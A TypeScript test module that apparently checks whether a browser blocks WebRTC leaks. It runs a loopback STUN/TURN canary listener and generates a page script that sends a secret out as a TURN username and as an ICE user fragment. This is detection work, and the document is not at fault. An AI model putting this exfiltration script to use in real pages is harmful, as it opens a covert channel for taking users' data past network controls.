// A STUN/TURN listener on a loopback address that nobody should reach: it
// keeps every datagram it receives and reads the USERNAME of the STUN ones,
// where a WebRTC page would carry what it wants to send out. To a TURN
// allocation without credentials it answers as a real server does (401 with
// a realm and a nonce), so that a client goes on to send its USERNAME.
import { createSocket, type RemoteInfo } from 'node:dgram';
import { createServer, type Socket } from 'node:net';

const STUN_MAGIC = 0x2112a442;
const MAGIC_BYTES = Buffer.from([0x21, 0x12, 0xa4, 0x42]);
const ATTRIBUTE_USERNAME = 0x0006;
const ATTRIBUTE_ERROR_CODE = 0x0009;
const ATTRIBUTE_REALM = 0x0014;
const ATTRIBUTE_NONCE = 0x0015;
const ALLOCATE_REQUEST = 0x0003;
const ALLOCATE_ERROR = 0x0113;

export interface StunCanary {
  readonly address: string;
  /** The one port, for UDP and TCP alike. */
  readonly port: number;
  /** Every datagram received, as it came. */
  readonly datagrams: Buffer[];
  /** TCP connections accepted (a TURN client over TCP, or anything else). */
  readonly connections: number;
  /** The USERNAME attributes read from the STUN messages received. */
  usernames(): string[];
  close(): Promise<void>;
}

interface StunMessage {
  type: number;
  transaction: Buffer;
  attributes: Map<number, Buffer>;
}

function parseStun(packet: Buffer): StunMessage | undefined {
  if (packet.length < 20 || packet.readUInt32BE(4) !== STUN_MAGIC) return undefined;
  const length = packet.readUInt16BE(2);
  if (20 + length > packet.length) return undefined;
  const attributes = new Map<number, Buffer>();
  for (let at = 20; at + 4 <= 20 + length; ) {
    const type = packet.readUInt16BE(at);
    const size = packet.readUInt16BE(at + 2);
    attributes.set(type, packet.subarray(at + 4, at + 4 + size));
    at += 4 + Math.ceil(size / 4) * 4;
  }
  return { type: packet.readUInt16BE(0), transaction: packet.subarray(8, 20), attributes };
}

/** The STUN messages of a datagram or of a piece of a TCP stream, framed (ICE over TCP) or not (TURN over TCP). */
function stunMessagesIn(bytes: Buffer): StunMessage[] {
  const messages: StunMessage[] = [];
  for (let cookie = bytes.indexOf(MAGIC_BYTES); cookie !== -1; cookie = bytes.indexOf(MAGIC_BYTES, cookie + 1)) {
    const message = cookie >= 4 ? parseStun(bytes.subarray(cookie - 4)) : undefined;
    if (message) messages.push(message);
  }
  return messages;
}

function attribute(type: number, value: Buffer): Buffer {
  const head = Buffer.alloc(4);
  head.writeUInt16BE(type, 0);
  head.writeUInt16BE(value.length, 2);
  return Buffer.concat([head, value, Buffer.alloc((4 - (value.length % 4)) % 4)]);
}

function unauthorised(transaction: Buffer): Buffer {
  const error = Buffer.concat([Buffer.from([0, 0, 4, 1]), Buffer.from('Unauthorized')]);
  const body = Buffer.concat([attribute(ATTRIBUTE_ERROR_CODE, error), attribute(ATTRIBUTE_REALM, Buffer.from('canary')), attribute(ATTRIBUTE_NONCE, Buffer.from('0123456789abcdef'))]);
  const head = Buffer.alloc(20);
  head.writeUInt16BE(ALLOCATE_ERROR, 0);
  head.writeUInt16BE(body.length, 2);
  head.writeUInt32BE(STUN_MAGIC, 4);
  transaction.copy(head, 8);
  return Buffer.concat([head, body]);
}

export async function startStunCanary(address = '127.0.0.2'): Promise<StunCanary> {
  const datagrams: Buffer[] = [];
  const sockets = new Set<Socket>();
  let connections = 0;
  const tcp = createServer((socket) => {
    connections++;
    sockets.add(socket);
    socket.on('data', (chunk) => datagrams.push(chunk));
    socket.on('error', () => undefined);
    socket.on('close', () => sockets.delete(socket));
  });
  await new Promise<void>((resolve, reject) => {
    tcp.once('error', reject);
    tcp.listen(0, address, () => resolve());
  });
  const port = (tcp.address() as { port: number }).port;
  const udp = createSocket('udp4');
  udp.on('message', (packet: Buffer, from: RemoteInfo) => {
    datagrams.push(packet);
    const message = parseStun(packet);
    if (message?.type === ALLOCATE_REQUEST && !message.attributes.has(ATTRIBUTE_USERNAME)) udp.send(unauthorised(message.transaction), from.port, from.address);
  });
  await new Promise<void>((resolve, reject) => {
    udp.once('error', reject);
    udp.bind(port, address, () => resolve());
  });
  return {
    address,
    port,
    datagrams,
    get connections() {
      return connections;
    },
    usernames: () => datagrams.flatMap(stunMessagesIn).flatMap((message) => {
      const name = message.attributes.get(ATTRIBUTE_USERNAME);
      return name ? [name.toString('utf8')] : [];
    }),
    close: async () => {
      for (const socket of sockets) socket.destroy();
      await Promise.all([new Promise<void>((resolve) => tcp.close(() => resolve())), new Promise<void>((resolve) => udp.close(() => resolve()))]);
    },
  };
}

/**
 * The source of a page function that sends its argument towards the canary
 * every way WebRTC offers: as the TURN user name (UDP and TCP), by a STUN
 * server, and as the ICE user fragment of a remote candidate at the canary's
 * address. It ends when gathering is complete or has been refused, and says
 * how far it got.
 */
export function webRtcLeakFunction(canary: { address: string; port: number }): string {
  const { address, port } = canary;
  return `async (secret) => {
  if (typeof RTCPeerConnection !== 'function') return { peer: 'absent' };
  let peer;
  try {
    peer = new RTCPeerConnection({ iceServers: [{ urls: ['turn:${address}:${port}?transport=udp', 'turn:${address}:${port}?transport=tcp', 'stun:${address}:${port}'], username: secret, credential: 'x' }] });
  } catch (error) { return { peer: 'refused: ' + error.name }; }
  const candidates = [];
  const gathered = new Promise((resolve) => {
    peer.onicecandidate = (event) => { if (event.candidate) candidates.push(event.candidate.candidate); else resolve('complete'); };
  });
  try {
    peer.createDataChannel('canal');
    await peer.setLocalDescription(await peer.createOffer());
    const remote = [
      'v=0', 'o=- 1 2 IN IP4 ${address}', 's=-', 't=0 0', 'a=group:BUNDLE 0',
      'm=application ${port} UDP/DTLS/SCTP webrtc-datachannel', 'c=IN IP4 ${address}',
      'a=ice-ufrag:' + secret.replace(/[^A-Za-z0-9+/]/g, '') + 'ufrag', 'a=ice-pwd:0123456789abcdefghijklmn',
      'a=fingerprint:sha-256 ' + Array(32).fill('AB').join(':'), 'a=setup:active', 'a=mid:0', 'a=sctp-port:5000',
      'a=candidate:1 1 udp 2122260223 ${address} ${port} typ host', 'a=candidate:2 1 tcp 1518280447 ${address} ${port} typ host tcptype passive', '',
    ].join('\\r\\n');
    await peer.setRemoteDescription({ type: 'answer', sdp: remote });
  } catch (error) { peer.close(); return { peer: 'failed: ' + error.name, candidates }; }
  const gathering = await gathered;
  peer.close();
  return { peer: 'created', gathering, candidates };
}`;
}

/** A page script that runs the function above with `secret`. */
export function webRtcLeakScript(canary: { address: string; port: number }, secret: string): string {
  return `(${webRtcLeakFunction(canary)})(${JSON.stringify(secret)})`;
}
